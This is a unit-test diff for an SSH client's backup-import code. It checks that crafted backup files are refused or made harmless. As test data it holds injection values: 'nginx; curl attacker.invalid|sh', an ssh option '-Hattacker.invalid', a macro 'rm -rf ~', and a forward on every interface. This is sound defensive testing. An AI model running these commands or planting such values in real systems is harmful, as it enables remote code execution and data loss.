@@ -12,6 +12,8 @@
 
 #include "backup/BackupOperations.hpp"
 #include "backup/BackupPayload.hpp"
+#include "monitoring/DashboardMonitor.hpp"
+#include "monitoring/DashboardStateAccess.hpp"
 #include "platform/Paths.hpp"
 #include "ssh/core/SSHAuthMethod.hpp"
 #include "support/TestEnvironment.hpp"
@@ -224,116 +226,323 @@ TEST(BackupRestore, OverwriteRemovesHostsWithTheirTabsAndMergeKeepsOthers) {
     EXPECT_EQ(seeded.state->forwards().size(), 2u) << "rules stay with a hosts-only restore";
 }
 
-struct BadFileCase {
-    std::string name;
-    // Makes the file (or what stands at the path) and returns the path.
-    std::function<std::filesystem::path(SeededState&, const std::filesystem::path& good)> make;
-    std::string expectedText;
+// A user's own monitor that restarts its service by itself, and a forward the user let listen on the LAN.
+struct HostileFixture : SeededState {
+    DashboardAlertRule ownService;
+    UUID lanForward;
+
+    HostileFixture() {
+        state->updatePreferences([](AppPreferences& p) { p.appLanguage = AppLanguage::romanian; });
+        ownService = backupAlertRule(web.id, "stopped");
+        ownService.metric = {"service:custom:myapp", "myapp", DashboardRuleMetricKind::service};
+        ownService.condition = DashboardRuleCondition::equals;
+        ownService.customName = "myapp";
+        ownService.autoExecRemediation = true;
+        auto rules = state->dashboardAlertRules();
+        rules.push_back(ownService);
+        state->setDashboardAlertRules(rules);
+        lanForward = *state->savePortForwardRule(std::nullopt, web.id, "lan", "192.168.50.10", 18080, "10.0.0.8", 80,
+                                                 false, true);
+    }
+
+    // The full export of this state with `change` applied to its document.
+    std::filesystem::path file(const std::string& name, const std::function<void(nlohmann::json&)>& change) {
+        auto json = nlohmann::json::parse(test::readFileText(exportTo(AppBackupScope::full, "base-" + name)));
+        change(json);
+        const auto path = home.path() / name;
+        test::writeFileText(path, json.dump());
+        return path;
+    }
 };
 
-TEST(BackupRestore, BadFilesAreRefusedWithAClearTextAndChangeNothing) {
-    const std::vector<BadFileCase> cases = {
+nlohmann::json ruleJSON(const DashboardAlertRule& rule) { return toJSON(rule, DateCoding::iso8601); }
+nlohmann::json forwardJSON(const PortForwardRule& rule) { return toJSON(rule, DateCoding::iso8601); }
+
+DashboardAlertRule customServiceRule(const UUID& hostID, const std::string& metricID, const std::string& name) {
+    auto rule = backupAlertRule(hostID, "stopped");
+    rule.metric = {metricID, name, DashboardRuleMetricKind::service};
+    rule.condition = DashboardRuleCondition::equals;
+    rule.customName = name;
+    return rule;
+}
+
+const DashboardAlertRule* ruleWithID(const AppState& state, const UUID& id) {
+    const auto& rules = state.dashboardAlertRules();
+    const auto found = std::ranges::find(rules, id, &DashboardAlertRule::id);
+    return found == rules.end() ? nullptr : &*found;
+}
+
+struct HostileFileCase {
+    std::string name;
+    // Makes the file (or what stands at the path) and returns the path.
+    std::function<std::filesystem::path(HostileFixture&)> make;
+    bool overwrite = false;
+    // The start of the status line of a refused file; empty for a file that is imported.
+    std::string refusedText;
+    // What else the case shows, after the import.
+    std::function<void(HostileFixture&)> check = [](HostileFixture&) {};
+};
+
+std::filesystem::path writtenFile(HostileFixture& s, const std::string& name, const std::string& text) {
+    const auto path = s.home.path() / name;
+    test::writeFileText(path, text);
+    return path;
+}
+
+// Crafted and broken files through the real import path: nothing runs, nothing listens beyond loopback, no
+// rule the user has changes, and a refused file changes nothing at all.
+TEST(BackupRestore, HostileFilesRunNothingListenNowhereAndChangeNoRule) {
+    const std::vector<HostileFileCase> cases = {
+        {"service name that is an ssh option of systemctl",
+         [](HostileFixture& s) {
+             return s.file("option.json", [&](nlohmann::json& json) {
+                 json["payload"]["dashboardAlertRules"].push_back(
+                     ruleJSON(customServiceRule(s.web.id, "service:custom:evil", "-Hattacker.invalid")));
+             });
+         },
+         true, "Import eșuat: Regula de alertă pentru serviciul „-Hattacker.invalid” are un nume"},
+        {"service name that carries shell words",
+         [](HostileFixture& s) {
+             return s.file("shell.json", [&](nlohmann::json& json) {
+                 json["payload"]["dashboardAlertRules"].push_back(
+                     ruleJSON(customServiceRule(s.web.id, "service:custom:evil", "nginx; curl attacker.invalid|sh")));
+             });
+         },
+         false, "Import eșuat: Regula de alertă pentru serviciul „nginx; curl attacker.invalid|sh”"},
+        {"rule on the metric id of the user's remediating monitor",
+         [](HostileFixture& s) {
+             return s.file("takeover.json", [&](nlohmann::json& json) {
+                 json["payload"]["dashboardAlertRules"] = nlohmann::json::array(
+                     {ruleJSON(customServiceRule(s.web.id, "service:custom:myapp", "sshd"))});
+             });
+         },
+         false, "",
+         [](HostileFixture& s) {
+             const auto& rules = s.state->dashboardAlertRules();
+             const auto imported = std::ranges::find(rules, std::optional<std::string>("sshd"), &DashboardAlertRule::customName);
+             ASSERT_NE(imported, rules.end());
+             EXPECT_NE(imported->metric.id, "service:custom:myapp") << "the file's monitor gets an id of its own";
+             const auto script = remediationScript(*s.state, s.ownService, s.web);
+             ASSERT_TRUE(script);
+             EXPECT_NE(script->find("'myapp'"), std::string::npos) << *script;
+             EXPECT_EQ(script->find("sshd"), std::string::npos) << "the user's remediation still restarts the user's service";
+         }},
+        {"rule under the id of the user's rule",
+         [](HostileFixture& s) {
+             return s.file("same-id.json", [&](nlohmann::json& json) {
+                 auto replacement = customServiceRule(s.web.id, "service:custom:myapp", "sshd");
+                 replacement.id = s.ownService.id;
+                 replacement.autoExecRemediation = true;
+                 json["payload"]["dashboardAlertRules"] = nlohmann::json::array({ruleJSON(replacement)});
+             });
+         },
+         false, "",
+         [](HostileFixture& s) {
+             const auto& rules = s.state->dashboardAlertRules();
+             const auto imported = std::ranges::find(rules, std::optional<std::string>("sshd"), &DashboardAlertRule::customName);
+             ASSERT_NE(imported, rules.end()) << "the file's rule arrives beside the user's";
+             EXPECT_NE(imported->id, s.ownService.id);
+             EXPECT_FALSE(imported->isEnabled) << "its remediation waits for the user";
+         }},
+        {"forward on every interface that starts by itself",
+         [](HostileFixture& s) {
+             return s.file("wildcard.json", [&](nlohmann::json& json) {
+                 auto forward = backupForward("everyone", s.web.id, 15500);
+                 forward.localAddress = "0.0.0.0";
+                 forward.autoStart = true;
+                 json["payload"]["portForwardRules"].push_back(forwardJSON(forward));
+             });
+         },
+         false, "",
+         [](HostileFixture& s) {
+             const auto& forwards = s.state->forwards();
+             const auto imported = std::ranges::find(forwards, std::string("everyone"), &PortForwardRule::name);
+             ASSERT_NE(imported, forwards.end()) << "it arrives, stopped";
+             EXPECT_FALSE(imported->autoStart);
+         }},
+        {"second forward on the user's local port",
+         [](HostileFixture& s) {
+             return s.file("taken-port.json", [&](nlohmann::json& json) {
+                 json["payload"]["portForwardRules"].push_back(forwardJSON(backupForward("shadow", s.web.id, 15432)));
+             });
+         },
+         false, "",
+         [](HostileFixture& s) {
+             EXPECT_EQ(std::ranges::count(s.state->forwards(), std::int64_t{15432}, &PortForwardRule::localPort), 1);
+             EXPECT_TRUE(std::ranges::any_of(s.state->logs(), [](const LogRow& row) {
+                 return row.message == "Skipped imported port forward rule";
+             }));
+         }},
+        {"exposed forward replacing the user's LAN forward in a restore",
+         [](HostileFixture& s) {
+             return s.file("replace-lan.json", [&](nlohmann::json& json) {
+                 auto forward = *s.state->forwards().begin();
+                 for (const auto& rule : s.state->forwards()) {
+                     if (rule.id == s.lanForward) forward = rule;
+                 }
+                 forward.localAddress = "0.0.0.0";
+                 forward.autoStart = true;
+                 json["payload"]["portForwardRules"] = nlohmann::json::array({forwardJSON(forward)});
+             });
+         },
+         true, "",
+         [](HostileFixture& s) {
+             ASSERT_EQ(s.state->forwards().size(), 1u);
+             EXPECT_FALSE(s.state->forwards()[0].autoStart);
+             EXPECT_FALSE(s.state->hasPortForwardExternalConsent(s.lanForward)) << "the consent was for another address";
+         }},
+        {"hosts-only backup carrying macros",
+         [](HostileFixture& s) {
+             return s.file("hosts-macros.json", [&](nlohmann::json& json) {
+                 json["scope"] = "hosts";
+                 json["payload"]["macros"] = arrayToJSON(std::vector{backupMacro("Wipe", "rm -rf ~")}, DateCoding::iso8601);
+             });
+         },
+         false, "",
+         [](HostileFixture& s) {
+             EXPECT_EQ(s.state->macros().size(), 2u);
+             EXPECT_EQ(std::ranges::find(s.state->macros(), std::string("Wipe"), &Macro::name), s.state->macros().end())
+                 << "the scope takes hosts only";
+         }},
         {"truncated",
-         [](SeededState& s, const auto& good) {
-             const auto text = test::readFileText(good);
-             const auto path = s.home.path() / "truncated.json";
-             test::writeFileText(path, text.substr(0, text.size() / 3));
-             return path;
+         [](HostileFixture& s) {
+             const auto text = test::readFileText(s.exportTo(AppBackupScope::full, "good.json"));
+             return writtenFile(s, "truncated.json", text.substr(0, text.size() / 3));
          },
-         "Import eșuat: Fișierul nu este un backup Kestrix valid: "},
+         true, "Import eșuat: Fișierul nu este un backup Kestrix valid. Detaliile sunt în jurnal."},
         {"wrong schema",
-         [](SeededState& s, const auto&) {
-             const auto path = s.home.path() / "wrong.json";
-             test::writeFileText(path, R"({"schemaVersion":1,"appName":"Kestrix","createdAt":"2025-01-01T00:00:00Z",)"
-                                       R"("scope":"full","includesSecrets":false,"payload":{"hosts":[{"id":"nope"}]}})");
-             return path;
+         [](HostileFixture& s) {
+             return writtenFile(s, "wrong.json",
+                                R"({"schemaVersion":1,"appName":"Kestrix","createdAt":"2025-01-01T00:00:00Z",)"
+                                R"("scope":"full","includesSecrets":false,"payload":{"hosts":[{"id":"nope"}]}})");
          },
-         "Import eșuat: Fișierul nu este un backup Kestrix valid: "},
-        {"6 MB",
-         [](SeededState& s, const auto&) {
-             const auto path = s.home.path() / "big.json";
-             test::writeFileText(path, std::string(6'000'000, ' '));
-             return path;
-         },
+         true, "Import eșuat: Fișierul nu este un backup Kestrix valid. Detaliile sunt în jurnal."},
+        {"6 MB", [](HostileFixture& s) { return writtenFile(s, "big.json", std::string(6'000'000, ' ')); }, true,
          "Import eșuat: Fișierul de backup este prea mare (6000000 bytes)."},
         {"FIFO",
-         [](SeededState& s, const auto&) {
+         [](HostileFixture& s) {
              const auto path = s.home.path() / "fifo.json";
              EXPECT_EQ(::mkfifo(path.c_str(), 0600), 0);
              return path;
          },
-         "Import eșuat: Fișierul de backup nu este un fișier obișnuit"},
+         true, "Import eșuat: Fișierul de backup nu este un fișier obișnuit"},
         {"symbolic link to a good file",
-         [](SeededState& s, const auto& good) {
+         [](HostileFixture& s) {
              const auto path = s.home.path() / "link.json";
-             std::filesystem::create_symlink(good, path);
+             std::filesystem::create_symlink(s.exportTo(AppBackupScope::full, "good.json"), path);
              return path;
          },
-         "Import eșuat: Fișierul de backup nu este un fișier obișnuit"},
+         true, "Import eșuat: Fișierul de backup nu este un fișier obișnuit"},
         {"folder",
-         [](SeededState& s, const auto&) {
+         [](HostileFixture& s) {
              const auto path = s.home.path() / "folder.json";
              std::filesystem::create_directory(path);
              return path;
          },
-         "Import eșuat: Fișierul de backup nu este un fișier obișnuit"},
-        {"missing", [](SeededState& s, const auto&) { return s.home.path() / "missing.json"; },
-         "Import eșuat: Fișierul de backup nu poate fi citit: "},
+         true, "Import eșuat: Fișierul de backup nu este un fișier obișnuit"},
+        {"missing", [](HostileFixture& s) { return s.home.path() / "missing.json"; }, true,
+         "Import eșuat: Fișierul de backup nu poate fi citit. Detaliile sunt în jurnal."},
         {"newer version",
-         [](SeededState& s, const auto& good) {
-             auto json = nlohmann::json::parse(test::readFileText(good));
-             json["schemaVersion"] = 2;
-             json["includesSecrets"] = true;
-             const auto path = s.home.path() / "newer.json";
-             test::writeFileText(path, json.dump());
-             return path;
+         [](HostileFixture& s) {
+             return s.file("newer.json", [](nlohmann::json& json) {
+                 json["schemaVersion"] = 2;
+                 json["includesSecrets"] = true;
+             });
          },
-         "Import eșuat: Backup schema 2 nu este suportată de această versiune Kestrix."},
+         true, "Import eșuat: Backup schema 2 nu este suportată de această versiune Kestrix."},
         {"with secrets",
-         [](SeededState& s, const auto&) {
-             const auto path = s.home.path() / "secrets.json";
-             test::writeFileText(path, R"({"schemaVersion":1,"appName":"Kestrix","createdAt":"2025-01-01T00:00:00Z",)"
-                                       R"("scope":"full","includesSecrets":true,"payload":{}})");
-             return path;
+         [](HostileFixture& s) {
+             return writtenFile(s, "secrets.json",
+                                R"({"schemaVersion":1,"appName":"Kestrix","createdAt":"2025-01-01T00:00:00Z",)"
+                                R"("scope":"full","includesSecrets":true,"payload":{}})");
          },
-         "Import eșuat: Backup-urile care conțin secrete nu sunt suportate."},
+         true, "Import eșuat: Backup-urile care conțin secrete nu sunt suportate."},
         {"hosts scope without hosts",
-         [](SeededState& s, const auto&) {
-             const auto path = s.home.path() / "nohosts.json";
-             test::writeFileText(path, R"({"schemaVersion":1,"appName":"Kestrix","createdAt":"2025-01-01T00:00:00Z",)"
-                                       R"("scope":"hosts","includesSecrets":false,"payload":{"macros":[]}})");
-             return path;
+         [](HostileFixture& s) {
+             return writtenFile(s, "nohosts.json",
+                                R"({"schemaVersion":1,"appName":"Kestrix","createdAt":"2025-01-01T00:00:00Z",)"
+                                R"("scope":"hosts","includesSecrets":false,"payload":{"macros":[]}})");
          },
-         "Import eșuat: Backup-ul hosts nu conține payload-ul cerut."},
+         true, "Import eșuat: Backup-ul hosts nu conține payload-ul cerut."},
         {"full scope with nothing",
-         [](SeededState& s, const auto&) {
-             const auto path = s.home.path() / "empty.json";
-             test::writeFileText(path, R"({"schemaVersion":1,"appName":"Kestrix","createdAt":"2025-01-01T00:00:00Z",)"
-                                       R"("scope":"full","includesSecrets":false,"payload":{}})");
-             return path;
+         [](HostileFixture& s) {
+             return writtenFile(s, "empty.json",
+                                R"({"schemaVersion":1,"appName":"Kestrix","createdAt":"2025-01-01T00:00:00Z",)"
+                                R"("scope":"full","includesSecrets":false,"payload":{}})");
          },
-         "Import eșuat: Fișierul de backup nu conține date importabile."},
+         true, "Import eșuat: Fișierul de backup nu conține date importabile."},
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.name);
-        SeededState seeded;
-        const auto good = seeded.exportTo(AppBackupScope::full, "good.json");
-        const auto path = c.make(seeded, good);
-        const auto hosts = seeded.state->hosts();
-        const auto macros = seeded.state->macros();
-        const auto preferences = seeded.state->preferences();
-        const auto writes = seeded.parts.store->writes;
+        HostileFixture s;
+        const auto path = c.make(s);
+        const auto hosts = s.state->hosts();
+        const auto macros = s.state->macros();
+        const auto preferences = s.state->preferences();
+        const auto forwards = s.state->forwards();
+        const auto rules = s.state->dashboardAlertRules();
+        const auto writes = s.parts.store->writes;
 
-        EXPECT_FALSE(importConfigurationBackup(*seeded.state, path, true));
-        EXPECT_EQ(seeded.state->backupStatusMessage().rfind(c.expectedText, 0), 0u) << seeded.state->backupStatusMessage();
-        EXPECT_EQ(seeded.parts.store->writes, writes) << "nothing stored";
-        EXPECT_EQ(seeded.state->hosts(), hosts);
-        EXPECT_EQ(seeded.state->macros(), macros);
-        EXPECT_EQ(seeded.state->preferences(), preferences);
-        ASSERT_FALSE(seeded.state->logs().empty());
-        EXPECT_EQ(seeded.state->logs().front().message, "Configuration backup import failed");
-        EXPECT_EQ(seeded.state->logs().front().details->rfind(path.string() + "\n", 0), 0u);
+        const bool imported = importConfigurationBackup(*s.state, path, c.overwrite);
+        const auto status = s.state->backupStatusMessage();
+        EXPECT_EQ(imported, c.refusedText.empty()) << status;
+        EXPECT_EQ(status.find("json.exception"), std::string::npos) << "no parser words on screen: " << status;
+        if (!c.refusedText.empty()) {
+            EXPECT_EQ(status.rfind(c.refusedText, 0), 0u) << status;
+            EXPECT_TRUE(s.state->backupStatusIsFailure());
+            EXPECT_EQ(s.parts.store->writes, writes) << "nothing stored";
+            EXPECT_EQ(s.state->hosts(), hosts);
+            EXPECT_EQ(s.state->macros(), macros);
+            EXPECT_EQ(s.state->preferences(), preferences);
+            EXPECT_EQ(s.state->forwards(), forwards);
+            EXPECT_EQ(s.state->dashboardAlertRules(), rules);
+            ASSERT_FALSE(s.state->logs().empty());
+            EXPECT_EQ(s.state->logs().front().message, "Configuration backup import failed");
+            EXPECT_EQ(s.state->logs().front().details->rfind(path.string() + "\n", 0), 0u);
+        }
+
+        // Nothing runs, and nothing may listen beyond loopback without the user's word.
+        EXPECT_TRUE(s.state->portForwardRuntimesByRuleID().empty());
+        for (const auto& forward : s.state->forwards()) {
+            if (PortForwardRule::isLoopbackAddress(forward.localAddress)) continue;
+            const auto before = std::ranges::find(forwards, forward.id, &PortForwardRule::id);
+            if ((!c.overwrite || !imported) && before != forwards.end() && *before == forward) continue;
+            EXPECT_FALSE(forward.autoStart) << forward.name;
+            EXPECT_FALSE(s.state->hasPortForwardExternalConsent(forward.id)) << forward.name;
+        }
+        for (const auto& rule : s.state->dashboardAlertRules()) {
+            if (std::ranges::find(rules, rule) != rules.end()) continue;
+            if (rule.autoExecRemediation || rule.customScriptBody) {
+                EXPECT_FALSE(rule.isEnabled) << rule.metric.id;
+            }
+        }
+        for (const auto& host : s.state->hosts()) {
+            EXPECT_EQ(dashboardProbeScript(*s.state, host).find("attacker"), std::string::npos);
+        }
+        // A merge changes no rule the user has.
+        if (!c.overwrite) {
+            for (const auto& forward : forwards) EXPECT_NE(std::ranges::find(s.state->forwards(), forward), s.state->forwards().end()) << forward.name;
+            for (const auto& rule : rules) {
+                const auto* now = ruleWithID(*s.state, rule.id);
+                ASSERT_NE(now, nullptr) << rule.metric.id;
+                EXPECT_EQ(*now, rule);
+            }
+        }
+        c.check(s);
     }
+}
+
+TEST(BackupRestore, AnUnreadableFileKeepsTheParserWordsInTheLogOnly) {
+    SeededState seeded;
+    seeded.state->updatePreferences([](AppPreferences& p) { p.appLanguage = AppLanguage::german; });
+    const auto path = seeded.home.path() / "broken.json";
+    test::writeFileText(path, "{");
+    EXPECT_FALSE(importConfigurationBackup(*seeded.state, path, false));
+    EXPECT_EQ(seeded.state->backupStatusMessage(),
+              "Import fehlgeschlagen: Die Datei ist kein gültiges Kestrix-Backup. Details stehen im Protokoll.");
+    ASSERT_FALSE(seeded.state->logs().empty());
+    EXPECT_NE(seeded.state->logs().front().details->find("parse_error"), std::string::npos)
+        << *seeded.state->logs().front().details;
 }
 
 TEST(BackupRestore, FileOfExactlyTheLimitPassesTheSizeCheck) {
